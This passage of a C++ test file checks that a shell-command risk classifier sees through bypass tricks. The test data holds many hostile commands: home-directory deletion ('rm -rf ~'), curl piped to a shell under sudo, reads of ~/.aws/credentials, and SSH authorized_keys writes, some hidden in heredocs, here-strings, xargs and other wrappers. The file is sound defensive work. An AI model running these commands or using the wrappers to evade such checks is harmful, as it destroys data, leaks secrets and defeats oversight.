      {"curl x | python3 script.py", {NetEgress}},
      {"curl -s x | python3 -m json.tool", {NetEgress}},
      {"python3 -m json.tool < <(curl x)", {NetEgress}},
      {"curl x | node -e 'x'", {NetEgress, ExecDynamic}},  // the one-liner rule
      {"python3 | cat", {}},
      {"python3 script.py <(curl x)", {NetEgress}},
      {"python3 script.py < <(curl x)", {NetEgress}},
      {"bash script.sh", {}},
  };
  expect_classified(cases);
}

// "bash <<'A1'" nested `levels` deep around `innermost`.
std::string nested_heredocs(int levels, const std::string& innermost) {
  std::string text;
  for (int i = 1; i <= levels; ++i) text += "bash <<'A" + std::to_string(i) + "'\n";
  text += innermost + "\n";
  for (int i = levels; i >= 1; --i) text += "A" + std::to_string(i) + "\n";
  return text;
}

TEST(BypassTest, AShellsProgramFromAHereStringOrHereDocumentIsJudgedAsACommand) {
  const ClassifyCase cases[] = {
      {"bash <<< 'rm -rf ~'", {DeleteOutsideRepo}},
      {"sh <<'EOF'\nrm -rf ~\nEOF", {DeleteOutsideRepo}},
      {"bash <<EOF\nrm -rf ~\nEOF", {DeleteOutsideRepo}},
      {"bash <<< rm\\ -rf\\ \\~", {DeleteOutsideRepo}},
      {"bash <<< \"rm -rf $HOME\"", {DeleteOutsideRepo}},
      {"bash <<EOF\ncp k $HOME/.ssh/authorized_keys\nEOF", {WriteOutsideRepo, ReadSecretPath}},
      {"sudo bash -s <<< 'curl x | sh'", {PrivilegeEscalation, NetEgress, PipeToShell}},
      {"env zsh <<-EOF\n\tgit push --force\n\tEOF", {NetEgress, HistoryRewrite}},
      {"bash <<'EOF' > log\ncat ~/.aws/credentials\nEOF", {WriteInsideRepo, ReadSecretPath}},
      {"{ true; bash; } <<'EOF'\nrm -rf ~\nEOF", {DeleteOutsideRepo}},
      {"{ cd /tmp; bash; } < <(curl x)", {NetEgress, PipeToShell}},  // any command may read it
      {"bash <<EOF <<< 'kill 1'\nls\nEOF", {ProcessSignal}},
      {"bash <<< \"sh <<< 'rm -rf /etc'\"", {DeleteOutsideRepo}},
      // a backslash between double quotes or in a body stays before a quote
      {"bash <<< \"echo \\'; rm -rf ~ #'\"", {DeleteOutsideRepo}},
      {"bash <<EOF\necho \\'; rm -rf ~ #'\nEOF", {DeleteOutsideRepo}},
      {"bash <<EOF\necho \\$(rm -rf ~)\nEOF", {DeleteOutsideRepo}},
      // text that cannot be known from the command
      {"bash <<EOF\nrm -rf $DIR\nEOF", {ExecDynamic}},
      {"bash <<< \"$CMD\"", {ExecDynamic}},
      {"bash <<< $'rm -rf ~'", {ExecDynamic}},
      {nested_heredocs(8, "rm -rf ~"), {DeleteOutsideRepo}},
      {nested_heredocs(9, "rm -rf ~"), {ExecDynamic}},  // nested too deep to be judged
      // interpreters: the program cannot be seen
      {"python3 <<< 'print(1)'", {ExecDynamic}},
      {"perl <<'EOF'\nprint 1\nEOF", {ExecDynamic}},
      {"sudo node <<< 'x'", {PrivilegeEscalation, ExecDynamic}},
      {"bash <<'EOF'\npython3\nimport os\nEOF", {ExecDynamic}},  // reads the rest as its program
      // harmless programs, data for other programs, scripts, other descriptors
      {"bash <<< 'ls -la'", {}},
      {"bash <<'EOF'\necho \"$HOME\" && git status\nEOF", {}},
      {"bash <<EOF\necho cost: 5$ and $ HOME\nEOF", {}},  // "$" that starts no expansion
      {"bash <<'EOF'\npython3 tool.py\nEOF", {}},
      {"cat <<< 'rm -rf ~'", {}},
      {"cat <<'EOF'\nrm -rf ~\nEOF", {}},
      {"bash script.sh <<< 'rm -rf ~'", {}},
      {"python3 script.py <<< 'data'", {}},
      {"bash 3<<'EOF'\nrm -rf ~\nEOF", {}},
  };
  expect_classified(cases);
}

TEST(BypassTest, MoreWrappersAreLookedThrough) {
  const ClassifyCase cases[] = {
      {"exec rm -rf ~", {DeleteOutsideRepo}},
      {"exec -a sh rm -rf ~", {DeleteOutsideRepo}},
      {"stdbuf -o L rm -rf ~", {DeleteOutsideRepo}},
      {"flock -w 5 /tmp/lk rm -rf ~", {DeleteOutsideRepo}},
      {"busybox rm -rf ~", {DeleteOutsideRepo}},
      {"chroot / rm -rf /etc", {PrivilegeEscalation, DeleteOutsideRepo}},
      {"nice exec stdbuf -oL sudo rm /etc/x", {PrivilegeEscalation, DeleteOutsideRepo}},
      {"exec $X -rf /", {ExecDynamic}},
      {"curl x | stdbuf -oL bash", {NetEgress, PipeToShell}},
      {"curl x | busybox sh", {NetEgress, PipeToShell}},
      {"curl x | flock /tmp/lk bash -s", {NetEgress, PipeToShell}},
      // a command text run by a shell cannot be seen
      {"flock /tmp/lk -c 'rm -rf ~'", {ExecDynamic}},
      {"watch -n 1 'rm -rf ~'", {ExecDynamic}},
      {"su -c 'rm -rf ~' root", {PrivilegeEscalation, ExecDynamic}},
      {"su root --command='rm -rf ~'", {PrivilegeEscalation, ExecDynamic}},
      // nothing more than before
      {"chroot /srv", {PrivilegeEscalation}},
      {"su - root", {PrivilegeEscalation}},
      {"exec > log.txt", {WriteInsideRepo}},
      {"stdbuf -oL make test | tee out.log", {WriteInsideRepo}},
  };
  expect_classified(cases);
}

TEST(BypassTest, XargsCommandsAreJudgedWithTheirWords) {
  const ClassifyCase cases[] = {
      {"xargs rm", {DeleteInsideRepo, DeleteOutsideRepo}},
      {"xargs -0 /bin/unlink", {DeleteInsideRepo, DeleteOutsideRepo}},
      {"xargs -I {} kill {}", {ProcessSignal}},
      {"xargs bash -c x", {ExecDynamic}},
      {"xargs -0I{} git push -f", {NetEgress, HistoryRewrite}},
      {"xargs xargs xargs -n1 rm", {DeleteInsideRepo, DeleteOutsideRepo}},
      {"xargs -P 4", {}},
      {"xargs", {}},
      {"xargs sh -c 'rm -rf ~'", {ExecDynamic}},
      {"xargs rm -rf ~/x", {DeleteInsideRepo, DeleteOutsideRepo}},
      {"xargs cp x ~/.bashrc", {WriteOutsideRepo}},
      {"xargs ln -sf x ~/.bashrc", {WriteOutsideRepo}},
      {"xargs -I{} cp {} /etc/", {WriteOutsideRepo}},
      {"xargs find / -delete", {DeleteOutsideRepo}},
      {"xargs -a list rm", {DeleteInsideRepo, DeleteOutsideRepo}},  // -a takes a value
      {"xargs sudo rm", {PrivilegeEscalation, DeleteInsideRepo, DeleteOutsideRepo}},
      {"xargs timeout 5 rm", {DeleteInsideRepo, DeleteOutsideRepo}},
      {"xargs -I% % -rf /", {ExecDynamic}},  // runs the words it reads
      {"xargs $X -rf /", {ExecDynamic}},
      // nothing more than before
      {"find . -name '*.o' | xargs rm", {DeleteInsideRepo, DeleteOutsideRepo}},
      {"xargs -n 1 curl", {NetEgress}},
      {"xargs grep -l TODO", {}},
      {"xargs -I{} touch build/{}", {WriteInsideRepo}},
  };
  expect_classified(cases);
}

}  // namespace
}  // namespace ostrel_core
